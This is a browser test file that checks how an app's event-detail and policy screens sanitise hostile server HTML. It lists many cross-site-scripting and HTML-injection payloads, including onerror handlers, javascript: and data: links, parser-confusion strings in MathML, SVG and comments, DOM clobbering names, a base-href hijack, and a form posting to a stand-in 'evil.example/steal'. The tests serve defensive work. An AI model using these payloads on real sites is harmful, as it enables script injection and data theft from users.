import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { control, nativeApp, openScreen, useBrowserSession, waitForRequests } from './support/harness';
import { expectSeen } from './support/visible';
import { LAN } from './support/viewers';
import type { NativeApp } from '../dev/native/NativeApp';

// Hostile server HTML on the two screens that draw it. Whatever the article holds, nothing of it
// runs, nothing of the screen is hidden or covered, the page stays where it is, and a tap on one
// of its links sends one OPEN_EXT_URL with a web address, or nothing.
const T = { SHARE: 6, EXT: 18 };
const RAN = "window.__ran='x'";

// [what, hostile HTML, the web addresses its links may open]
const HOSTILE: [string, string, string[]][] = [
  ['a style element hiding the comment box', '<style>textarea{display:none}.event-comment-box,.event-actions{display:none}body{background:red}</style>', []],
  ['a fixed full-screen cover', '<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff">che</div>', []],
  ['a hiding inline style', '<p style="display:none">a</p><div style="position:absolute;top:-9999px">b</div><p style="opacity:0;visibility:hidden">c</p>', []],
  ['a form with inputs and a button', '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><input type="submit" value="Gửi"><button>Đăng</button></form>', []],
  ['a web link', '<p><a href="https://evil.example/x" target="_top">liên kết</a></p>', ['https://evil.example/x']],
  ['a script', `<script>${RAN}</script><p>đoạn</p>`, []],
  ['event handlers', `<img src="missing.png" onerror="${RAN}"><p onclick="${RAN}" onmouseover="${RAN}">bấm</p>`, []],
  ['javascript: and data: links', `<a href="javascript:${RAN}">js</a> <a href=" JaVaScRiPt:${RAN}">js2</a> <a href="data:text/html,<script>${RAN}</script>">data</a>`, []],
  ['an iframe with srcdoc', `<iframe srcdoc="<script>parent.__ran='x'</script>"></iframe><iframe src="javascript:parent.__ran='x'"></iframe>`, []],
  ['SVG use and animate', `<svg width="100" height="40"><use href="data:image/svg+xml,%3Csvg id='x' xmlns='http://www.w3.org/2000/svg'%3E%3Cimage href='x' onerror='parent.__ran=1'/%3E%3C/svg%3E#x"/><a><animate attributeName="href" values="javascript:${RAN}"/><text y="20">svg</text></a><a xlink:href="javascript:${RAN}"><text x="50" y="20">xlink</text></a></svg>`, []],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', []],
  ['a base address', '<base href="https://evil.example/"><a href="x">tương đối</a>', []],
  ['nested forms with MathML', `<form><math><mtext></form><form><mglyph><style></math><img src="missing.png" onerror="${RAN}">`, []],
  ['a style inside SVG and MathML', `<svg><style><img src="missing.png" onerror="${RAN}"></style></svg><math><mtext><table><mglyph><style><img src="missing.png" onerror="${RAN}">`, []],
  ['noscript, template and raw text', `<noscript><p title="</noscript><img src=missing.png onerror=${RAN}>"></noscript><template><img src="missing.png" onerror="${RAN}"></template><xmp><img src="missing.png" onerror="${RAN}"></xmp>`, []],
  ['comments and CDATA', `<!--><img src="missing.png" onerror="${RAN}">--><!-- --!><img src="missing.png" onerror="${RAN}"> --><![CDATA[><img src="missing.png" onerror="${RAN}">]]>`, []],
  ['details that open by themselves', `<details open ontoggle="${RAN}"><summary>mở</summary>nội dung</details>`, []],
  ['a link with target, ping and download', '<p><a href="https://evil.example/ok" target="_blank" ping="https://evil.example/ping" download rel="opener">tải</a></p>', ['https://evil.example/ok']],
  ['an image map and form buttons', `<map name="m"><area shape="rect" coords="0,0,2000,2000" href="javascript:${RAN}"></map><img usemap="#m" src="missing.png" width="300" height="200"><button formaction="javascript:${RAN}">nút</button><input type="image" src="https://evil.example/i.png">`, []],
  ['pictures from other attributes', '<img src="data:image/png;base64,iVBORw0KGgo=" srcset="https://evil.example/s.png 2x"><picture><source srcset="https://evil.example/p.png"><img alt="p"></picture><video poster="https://evil.example/v.png"></video><table background="https://evil.example/t.png"><tr><td background="https://evil.example/c.png">ô</td></tr></table>', []],
  ['names of the page', '<img name="globalVar" src="missing.png"><form name="Constants"><input name="gotoAppPage"></form><p id="sendToApp">tên</p><a id="callAppFunction" name="getElementById">liên kết</a><img name="querySelector">', []],
  ['style properties named like object members', '<p style="constructor: red; __proto__: red; color: red">tên</p>', []],
  ['CSS url() and expression()', '<p style="background:url(https://evil.example/css.png)">nền</p><div style="width:expression(alert(1));background-image:url(&quot;https://evil.example/2.png&quot;)">bề rộng</div>', []],
];

const session = useBrowserSession();

interface Screen {
  route: string;
  endpoint: string;
  answer: (html: string) => object;
  /** What the viewer must still see and use. */
  controls: string[];
}

const SCREENS: Record<'event detail' | 'policy page', Screen> = {
  'event detail': {
    route: '/event-detail/1',
    endpoint: 'event/getDetailEvent',
    answer: (html) => ({ id: 1, title: 'Sự kiện', public_date: '2026-01-02', url_name: 'su-kien', comment_count: 0, full_content: html }),
    controls: ['.event-comment-input', '.event-comment-send', '.event-actions .action-comment', '.event-actions .action-share'],
  },
  'policy page': {
    route: '/policy',
    endpoint: 'policy/getPolicyByLang',
    answer: (html) => ({ policy_content: html }),
    controls: [],
  },
};

/** Taps every link of the article and its middle, as a person would. */
async function tapArticle(page: Page): Promise<void> {
  const links = page.locator('.server-html a');
  for (let i = 0; i < (await links.count()); i++) await links.nth(i).click();
  const box = await page.locator('.server-html').boundingBox();
  if (box) await page.mouse.click(box.x + box.width / 2, box.y + Math.min(box.height, 200) / 2);
}

describe.each(Object.entries(SCREENS))('%s', (_name, screen) => {
  it.each(HOSTILE)('%s', async (_what, hostile, links) => {
    const html = `<h3>Đầu bài</h3>${hostile}<p>Cuối bài</p>`;
    await control('failNext', { endpoint: screen.endpoint, status: 200, body: { status: true, mess: '', data: screen.answer(html) } });
    const outside: string[] = [];
    session.context.on('request', (r) => {
      if (r.url().includes('evil.example')) outside.push(r.url());
    });
    const native: NativeApp = await nativeApp(session.context, LAN);
    const page = await openScreen(native, screen.route, '.server-html h3');
    const address = page.url();

    await expectSeen(page.locator('.server-html h3'));
    for (const control of screen.controls) await expectSeen(page.locator(control), { scroll: true });
    await tapArticle(page);
    await page.waitForTimeout(300);

    expect(await page.evaluate(() => (window as unknown as { __ran?: unknown }).__ran)).toBeUndefined();
    expect(page.url()).toBe(address);
    expect(await page.evaluate(() => document.baseURI)).toBe(address);
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)');
    expect(await page.locator('.server-html :is(style, form, input, button, iframe, svg, math, meta, base, link, script, template, noscript, area, object, embed)').count()).toBe(0);
    expect(await native.messagesOfType(page, T.EXT)).toEqual(links.map((web_url) => ({ type: T.EXT, web_url })));
    expect(outside).toEqual([]);

    if (screen.controls.length > 0) {
      // The screen's own controls still work: Share, Comment focuses the box, Send posts.
      await page.click('.event-actions .action-share');
      expect(await native.messagesOfType(page, T.SHARE)).toHaveLength(1);
      await page.click('.event-actions .action-comment');
      expect(await page.evaluate(() => document.activeElement?.classList.contains('event-comment-input'))).toBe(true);
      await page.locator('.event-comment-input').fill('Vẫn bình luận được');
      await page.click('.event-comment-send');
      await waitForRequests('event/comment', 1);
    }
  });
});

// Sizes that would run away: heights, wide and thick tables, relative font sizes nested in each
// other, nested big text and headings, and the largest absolute sizes.
const RUNAWAY_SIZES = [
  '<img src="missing.png" width="10" height="99999"><img src="missing.png" height="99999" width="99999">',
  '<table height="99999" border="9999" cellpadding="9999" cellspacing="9999"><tr height="99999"><td height="99999" width="99999">ô</td></tr></table>',
  '<div style="font-size: 9em"><div style="font-size: 9em"><div style="font-size: 9em">em</div></div></div>',
  '<p style="font-size: 300%"><span style="font-size: 300%"><span style="font-size: 300%">phần trăm</span></span></p>',
  '<big>'.repeat(30) + 'big' + '</big>'.repeat(30),
  '<span style="font-size: larger">'.repeat(30) + 'larger' + '</span>'.repeat(30),
  '<h1><span>'.repeat(20) + 'tiêu đề' + '</span></h1>'.repeat(20),
  '<font size="+7">'.repeat(5) + 'font' + '</font>'.repeat(5),
  '<p style="font-size: 99pt">pt</p><hr size="99999" width="99999">',
].join('');

describe('event detail', () => {
  it('an article with run-away sizes keeps Comment, Share and the comment box within two screens', async () => {
    const html = `<h3>Đầu bài</h3>${RUNAWAY_SIZES}<p>Cuối bài</p>`;
    const screen = SCREENS['event detail'];
    await control('failNext', { endpoint: screen.endpoint, status: 200, body: { status: true, mess: '', data: screen.answer(html) } });
    const native = await nativeApp(session.context, LAN);
    const page = await openScreen(native, screen.route, '.server-html h3');
    await page.waitForTimeout(300); // the pictures have failed by now
    const figures = await page.evaluate(() => {
      const article = document.querySelector('.server-html')!;
      const fonts = Array.from(article.querySelectorAll('*')).map((el) => parseFloat(getComputedStyle(el).fontSize));
      return {
        actionsBottom: document.querySelector('.event-actions')!.getBoundingClientRect().bottom + window.scrollY,
        view: window.innerHeight,
        widest: article.scrollWidth - article.clientWidth,
        largestFont: Math.max(...fonts),
      };
    });
    expect(figures.actionsBottom).toBeLessThan(2 * figures.view);
    expect(figures.widest).toBe(0);
    expect(figures.largestFont).toBeLessThanOrEqual(96); // a heading in the largest absolute size
    await expectSeen(page.locator('.event-comment-input'));
    for (const control of screen.controls) await expectSeen(page.locator(control), { scroll: true });
    await page.click('.event-actions .action-comment');
    expect(await page.evaluate(() => document.activeElement?.classList.contains('event-comment-input'))).toBe(true);
  });
});
